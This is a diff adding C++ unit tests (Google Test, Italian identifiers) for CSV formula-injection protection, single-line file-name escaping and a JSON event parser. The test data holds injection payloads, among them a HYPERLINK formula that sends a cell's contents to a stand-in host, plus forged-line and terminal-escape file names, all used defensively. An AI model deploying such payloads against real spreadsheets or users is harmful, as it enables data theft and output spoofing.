@@ -8,6 +8,8 @@
 
 #include <gtest/gtest.h>
 
+#include <cstdio>
+
 namespace vendrisa::cli
 {
 namespace
@@ -96,6 +98,122 @@ INSTANTIATE_TEST_SUITE_P(
                       Caso{"comma", "a,b", "\"a,b\""}, Caso{"quote", "a\"b", "\"a\"\"b\""},
                       Caso{"only quotes", "\"\"", "\"\"\"\"\"\""}, Caso{"lf", "a\nb", "\"a\nb\""},
                       Caso{"cr", "a\rb", "\"a\rb\""}, Caso{"semicolon", "a;b", "a;b"}));
+
+// A cell a spreadsheet would evaluate gets an apostrophe first, then the usual quoting.
+struct CasoCella {
+    const char* nome;
+    std::string testo;
+    std::string protetta;
+    std::string grezza;
+};
+void PrintTo(const CasoCella& c, std::ostream* os)
+{
+    *os << c.nome;
+}
+
+class CellaCsv : public ::testing::TestWithParam<CasoCella>
+{
+};
+
+TEST_P(CellaCsv, ProtettaEGrezza)
+{
+    std::string protetta, grezza;
+    AggiungiCellaCsv(protetta, GetParam().testo, TestoCsv::Protetto);
+    AggiungiCellaCsv(grezza, GetParam().testo, TestoCsv::Grezzo);
+    EXPECT_EQ(protetta, GetParam().protetta);
+    EXPECT_EQ(grezza, GetParam().grezza);
+    EXPECT_EQ(SembraFormula(GetParam().testo), protetta != grezza);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casi, CellaCsv,
+    ::testing::Values(
+        CasoCella{"robustness: formula", "=1+1", "'=1+1", "=1+1"},
+        CasoCella{"robustness: link carrying a cell", "=HYPERLINK(\"http://x/?\"&B2,\"clic\")",
+                  "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"clic\"\")\"",
+                  "\"=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"clic\"\")\""},
+        CasoCella{"robustness: plus", "+39 051 123", "'+39 051 123", "+39 051 123"},
+        CasoCella{"robustness: minus", "-2+3", "'-2+3", "-2+3"},
+        CasoCella{"robustness: at", "@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
+        CasoCella{"robustness: tab", "\t=1", "'\t=1", "\t=1"},
+        CasoCella{"robustness: carriage return", "\r=1", "\"'\r=1\"", "\"\r=1\""},
+        CasoCella{"robustness: formula with a comma", "=A1,B1", "\"'=A1,B1\"", "\"=A1,B1\""},
+        CasoCella{"nominal: equals inside", "a=b", "a=b", "a=b"},
+        CasoCella{"nominal: blank first", " =1", " =1", " =1"},
+        CasoCella{"nominal: apostrophe already", "'=1", "'=1", "'=1"},
+        CasoCella{"nominal: empty", "", "", ""},
+        CasoCella{"nominal: line feed first", "\n=1", "\"\n=1\"", "\"\n=1\""}),
+    [](const auto& info) {
+        std::string n = info.param.nome;
+        for (char& c : n) {
+            if (!isalnum(static_cast<unsigned char>(c))) {
+                c = '_';
+            }
+        }
+        return n;
+    });
+
+TEST(Csv, OgniCellaProtettaAncheIlNomeDelFile)
+{
+    Scheda s;
+    s.valore(Campo::ETitolo) = "=1+1";
+    s.valore(Campo::CBDisciplina6) = "@x";
+    s.righe(Campo::MDescriz) = {"-uno", "=due"};
+    s.righe(Campo::MCommenti) = {"+"};
+    const std::string r = RecordCsv("=x.vd4", s);
+    EXPECT_EQ(r.rfind("'=x.vd4,'=1+1,", 0), 0u) << r;
+    EXPECT_NE(r.find(",'@x,\"'-uno\n=due\",,'+\r\n"), std::string::npos) << r;
+    const std::string grezzo = RecordCsv("=x.vd4", s, TestoCsv::Grezzo);
+    EXPECT_EQ(grezzo.rfind("=x.vd4,=1+1,", 0), 0u) << grezzo;
+    EXPECT_NE(grezzo.find(",@x,\"-uno\n=due\",,+\r\n"), std::string::npos) << grezzo;
+}
+
+class NomeInRiga : public ::testing::TestWithParam<Caso>
+{
+};
+
+TEST_P(NomeInRiga, UnaRigaSolaEDistinguibile)
+{
+    const std::string r = NomePerRiga(GetParam().ingresso);
+    EXPECT_EQ(r, GetParam().atteso);
+    EXPECT_EQ(r.find_first_of("\n\r"), std::string::npos);
+    if (r.front() == '"') {
+        // A quoted name is a JSON string that reads back to the name.
+        ErroreJson e;
+        const auto v = AnalizzaJson(r, e);
+        ASSERT_TRUE(v) << e.messaggio();
+        ASSERT_EQ(v->tipo, ValoreJson::Tipo::Stringa);
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casi, NomeInRiga,
+    ::testing::Values(
+        Caso{"nominal: plain", "dir/scheda 1.vd4", "dir/scheda 1.vd4"},
+        Caso{"nominal: colon alone", "a:b.vd4", "a:b.vd4"},
+        Caso{"robustness: newline", "a\nb.vd4", "\"a\\u000ab.vd4\""},
+        Caso{"robustness: carriage return", "a\rb", "\"a\\u000db\""},
+        Caso{"robustness: a fake line", "x.vd4: ok\ny.vd4", "\"x.vd4: ok\\u000ay.vd4\""},
+        Caso{"robustness: colon blank", "a: b", "\"a: b\""},
+        Caso{"robustness: quote first", "\"a\"", "\"\\\"a\\\"\""},
+        Caso{"robustness: backslash", "a\\b", "\"a\\\\b\""},
+        Caso{"robustness: tab", "a\tb", "\"a\\u0009b\""},
+        Caso{"robustness: delete", "a\x7f", "\"a\\u007f\""},
+        Caso{"robustness: latin1 byte", "caff\xE8.vd4", "\"caff\\udce8.vd4\""},
+        Caso{"robustness: escape sequence", "\x1b[2J", "\"\\u001b[2J\""},
+        Caso{"robustness: C1 control",
+             "a\xC2\x85"
+             "b",
+             "\"a\\u0085b\""},
+        Caso{"robustness: right-to-left override",
+             "a\xE2\x80\xAE"
+             "b",
+             "\"a\\u202eb\""},
+        Caso{"robustness: line separator",
+             "a\xE2\x80\xA8"
+             "b",
+             "\"a\\u2028b\""},
+        Caso{"nominal: accented letters kept", "caff\xC3\xA8.vd4", "\"caff\xC3\xA8.vd4\""}));
 
 TEST(Csv, IntestazioneConTuttiICampi)
 {
@@ -210,6 +328,102 @@ TEST(Json, LettureValide)
     EXPECT_EQ(v->elementi[6].testo, U"\U0001F600");
     EXPECT_EQ(v->elementi[7].testo, (std::u32string{0xDC80, U'x'}));
     EXPECT_EQ(v->elementi[8].testo, U"\u00e8/\"");
+}
+
+// The events as a line of text: { } [ ] k:KEY s:STRING and n (null), b (boolean), 0 (number);
+// a lone surrogate shows as <DXXX>.
+class Traccia : public EventiJson
+{
+public:
+    std::string testo;
+    std::string_view origine; // the text read
+    int visteNellOrigine = 0; // strings given as views of the text itself
+
+    void inizioOggetto() override { testo += "{ "; }
+    void fineOggetto() override { testo += "} "; }
+    void inizioArray() override { testo += "[ "; }
+    void fineArray() override { testo += "] "; }
+    void chiave(std::string_view t) override { aggiungi("k:", t); }
+    void stringa(std::string_view t) override { aggiungi("s:", t); }
+    void scalare(ValoreJson::Tipo tipo) override
+    {
+        testo += tipo == ValoreJson::Tipo::Nullo      ? "n "
+                 : tipo == ValoreJson::Tipo::Booleano ? "b "
+                                                      : "0 ";
+    }
+
+private:
+    void aggiungi(const char* cosa, std::string_view t)
+    {
+        if (!t.empty() && t.data() >= origine.data() &&
+            t.data() < origine.data() + origine.size()) {
+            ++visteNellOrigine;
+        }
+        testo += cosa;
+        for (std::size_t i = 0; i < t.size();) {
+            char32_t c = 0;
+            const std::size_t n = DecodificaTestoJson(t, i, c);
+            ASSERT_NE(n, 0u) << "not a character at " << i;
+            if (c >= 0xD800 && c <= 0xDFFF) {
+                char buf[16];
+                std::snprintf(buf, sizeof buf, "<%04X>", static_cast<unsigned>(c));
+                testo += buf;
+            } else {
+                testo.append(t.substr(i, n));
+            }
+            i += n;
+        }
+        testo += ' ';
+    }
+};
+
+struct CasoEventi {
+    const char* nome;
+    std::string json;
+    std::string traccia;
+    int viste; // strings that need no copy
+};
+void PrintTo(const CasoEventi& c, std::ostream* os)
+{
+    *os << c.nome;
+}
+
+class EventiInOrdine : public ::testing::TestWithParam<CasoEventi>
+{
+};
+
+TEST_P(EventiInOrdine, ComeNelTestoESenzaCopie)
+{
+    Traccia t;
+    t.origine = GetParam().json;
+    ErroreJson e;
+    ASSERT_TRUE(LeggiEventiJson(GetParam().json, t, e)) << e.messaggio();
+    EXPECT_EQ(t.testo, GetParam().traccia);
+    EXPECT_EQ(t.visteNellOrigine, GetParam().viste);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casi, EventiInOrdine,
+    ::testing::Values(
+        CasoEventi{"scalars", "[1,true,null,\"\"]", "[ 0 b n s: ] ", 0},
+        CasoEventi{"object in input order, duplicates kept", R"({"b":"1","a":["x"],"b":{}})",
+                   "{ k:b s:1 k:a [ s:x ] k:b { } } ", 5},
+        CasoEventi{"escapes decoded", R"(["a\"b\u00e8\/","caff\u00e8"])",
+                   "[ s:a\"b\xC3\xA8/ s:caff\xC3\xA8 ] ", 0},
+        CasoEventi{"utf8 kept as it is", "[\"caff\xC3\xA8 \xF0\x9F\x98\x80\"]",
+                   "[ s:caff\xC3\xA8 \xF0\x9F\x98\x80 ] ", 1},
+        CasoEventi{"surrogate pair joined", R"(["\ud83d\ude00"])", "[ s:\xF0\x9F\x98\x80 ] ", 0},
+        CasoEventi{"lone surrogates kept", R"(["\udc80x\ud800"])", "[ s:<DC80>x<D800> ] ", 0},
+        CasoEventi{"high surrogate then plain escape", R"(["\ud800\u0041"])", "[ s:<D800>A ] ", 0},
+        CasoEventi{"key with escape", R"({"E\u0054itolo":""})", "{ k:ETitolo s: } ", 0}));
+
+TEST(Eventi, ErroreDopoIPrimiEventi)
+{
+    Traccia t;
+    ErroreJson e;
+    EXPECT_FALSE(LeggiEventiJson(R"({"a":["x",})", t, e));
+    EXPECT_EQ(t.testo, "{ k:a [ s:x ");
+    EXPECT_EQ(e.colonna, 11u);
 }
 
 } // namespace
